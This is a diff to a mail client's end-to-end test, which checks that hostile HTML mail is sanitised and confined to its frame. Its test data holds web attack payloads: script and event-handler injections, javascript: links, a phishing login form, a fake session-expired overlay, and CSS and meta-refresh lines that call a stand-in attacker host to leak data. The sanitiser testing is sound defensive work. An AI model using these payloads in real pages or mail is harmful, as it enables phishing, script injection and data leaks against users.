@@ -147,51 +147,111 @@ describe('outside HTML mail', () => {
     expect(text).not.toMatch(/TARJETA/);
   });
 
-  it('runs, loads and leaks nothing of a hostile mail, and nothing of it reaches outside its frame', async () => {
-    const hostile = [
-      '<script>parent.__pwned = 1; top.__pwned = 1</script>',
-      '<img src="x" onerror="parent.__pwned = 2"><body onload="parent.__pwned = 3">',
+  // Each hostile piece is a mail of its own, with a visible line so that its frame is known to be drawn.
+  const hostileMails: [string, string][] = [
+    ['scripts', '<script>parent.__pwned = 1; top.__pwned = 1</script><noscript><p>x</p></noscript>'],
+    [
+      'event handlers',
+      '<img src="x" onerror="parent.__pwned = 2"><body onload="parent.__pwned = 3"><p onclick="parent.__pwned = 8">p</p>',
+    ],
+    [
+      'script links',
       '<a href="javascript:parent.__pwned = 4">pulsa</a><a href="data:text/html,<script>alert(1)</script>">datos</a>',
+    ],
+    [
+      'a base and a meta refresh',
       '<base href="https://trampa.example/"><meta http-equiv="refresh" content="0;url=https://trampa.example/r">',
-      '<form action="https://trampa.example/f"><input name="clave" autofocus><button>Entrar</button></form>',
-      '<iframe src="https://trampa.example/marco"></iframe><object data="https://trampa.example/o"></object>',
-      '<svg><script>parent.__pwned = 5</script><image href="https://trampa.example/svg.png"/></svg>',
-      '<style>@import url(https://trampa.example/a.css); a[data-velto-link^="h"]{background:url(https://trampa.example/leak)}</style>',
-      '<link rel="stylesheet" href="https://trampa.example/l.css"><p style="background:url(https://trampa.example/p.png)">fondo</p>',
+    ],
+    ['a form', '<form action="https://trampa.example/f"><input name="clave" autofocus><button>Entrar</button></form>'],
+    [
+      'frames and plugins',
+      '<iframe src="https://trampa.example/marco"></iframe><object data="https://trampa.example/o"></object><embed src="https://trampa.example/e">',
+    ],
+    [
+      'SVG with script',
+      '<svg onload="parent.__pwned = 5"><script>parent.__pwned = 6</script><image href="https://trampa.example/svg.png"/></svg>',
+    ],
+    [
+      'CSS imports and urls',
+      '<style>@import url(https://trampa.example/a.css); p{background:url(https://trampa.example/p.png)}</style><link rel="stylesheet" href="https://trampa.example/l.css">',
+    ],
+    [
+      'CSS attribute selectors',
+      '<style>[data-velto-link^="h"]{background:url(https://trampa.example/leak)}</style><a href="https://ok.example">ok</a>',
+    ],
+    [
+      'a fixed overlay',
       '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">Sesión caducada: vuelve a entrar</div>',
-      '<table>'.repeat(2000) + 'profundo',
-    ].join('\n');
-    // Only what this mail asks for counts: the newsletter's pictures were loaded on purpose.
-    w.elsewhere.length = 0;
-    await deliver({ from: 'Soporte <soporte@trampa.example>', subject: 'Aviso urgente', html: hostile });
-    await listRow(w.page, 'Aviso urgente').waitFor({ timeout: 60_000 });
-    await watchMainThread(w.page);
-    await openRow(w.page, 'Aviso urgente');
-    await frame().getByText('Sesión caducada: vuelve a entrar').waitFor();
-    const figures = await mainThreadReport(w.page);
-    console.log(
-      `hostile HTML mail: longest task ${figures.longestTask} ms, longest frame gap ${figures.longestFrameGap.toFixed(1)} ms`,
-    );
+    ],
+    ['nested tables', '<table><tr><td>'.repeat(2000)],
+    ['broken markup', '<p><b><i>sin cerrar<table><td>celda<div></span></p></html><p'],
+  ];
 
-    expect(await w.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
-    expect(
-      await frame().locator('script, form, input, iframe, object, svg, base, meta[http-equiv="refresh"], link').count(),
-    ).toBe(0);
-    // The overlay covers its frame at most: the app's own toolbar stays on top and in reach.
-    const box = (await reader().locator('iframe').boundingBox())!;
-    const reply = reader()
-      .getByRole('button', { name: /^Responder/ })
-      .first();
-    const at = (await reply.boundingBox())!;
-    expect(at.y + at.height <= box.y || at.y >= box.y + box.height).toBe(true);
-    const onTop = await w.page.evaluate(
-      ([x, y]) => document.elementFromPoint(x!, y!)?.closest('iframe') === null,
-      [at.x + at.width / 2, at.y + at.height / 2],
-    );
-    expect(onTop).toBe(true);
-    // The javascript: link is no link at all.
-    expect(await frame().getByRole('link', { name: 'pulsa' }).count()).toBe(0);
+  it('runs, loads and leaks nothing of hostile mail, and nothing of it reaches outside its frame', async () => {
+    // Only what these mails ask for counts: the newsletter's pictures were loaded on purpose.
+    w.elsewhere.length = 0;
+    for (const [name, html] of hostileMails) {
+      await deliver({
+        from: 'Soporte <soporte@trampa.example>',
+        subject: `Hostil: ${name}`,
+        html: `<p>visible</p>${html}`,
+      });
+    }
+    const table: string[] = [];
+    for (const [name] of hostileMails) {
+      const subject = `Hostil: ${name}`;
+      await listRow(w.page, subject).waitFor({ timeout: 60_000 });
+      await watchMainThread(w.page);
+      await openRow(w.page, subject);
+      await frame().getByText('visible', { exact: true }).waitFor();
+      const figures = await mainThreadReport(w.page);
+      table.push(`| ${name} | ${figures.longestTask.toFixed(0)} ms | ${figures.longestFrameGap.toFixed(0)} ms |`);
+
+      expect(await w.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned), name).toBeUndefined();
+      // The frame's own policy sits in its head; nothing of the mail may.
+      const kept = [
+        'script',
+        'form',
+        'input',
+        'button',
+        'iframe',
+        'object',
+        'embed',
+        'svg',
+        'base',
+        'meta',
+        'link',
+        'noscript',
+      ];
+      expect(
+        await frame()
+          .locator(
+            kept
+              .map(
+                (tag) =>
+                  `body ${tag}, head ${tag}:not([http-equiv="Content-Security-Policy"]):not([charset]):not([name="referrer"])`,
+              )
+              .join(', '),
+          )
+          .count(),
+        name,
+      ).toBe(0);
+      expect(await frame().locator('[href], [onclick], [onerror], [onload]').count(), name).toBe(0);
+      // Whatever the mail draws stays inside its frame: the app's own buttons are on top and in reach.
+      const box = (await reader().locator('iframe').boundingBox())!;
+      const reply = (await reader()
+        .getByRole('button', { name: /^Responder/ })
+        .first()
+        .boundingBox())!;
+      expect(reply.y + reply.height <= box.y || reply.y >= box.y + box.height, name).toBe(true);
+      const onTop = await w.page.evaluate(
+        ([x, y]) => document.elementFromPoint(x!, y!)?.closest('iframe') === null,
+        [reply.x + reply.width / 2, reply.y + reply.height / 2],
+      );
+      expect(onTop, name).toBe(true);
+    }
     expect(w.elsewhere).toEqual([]);
     expect(w.errors.filter((e) => !e.includes('Content Security Policy'))).toEqual([]);
+    console.log(['| hostile HTML mail | longest task | longest frame gap |', '|---|---|---|', ...table].join('\n'));
   });
 });
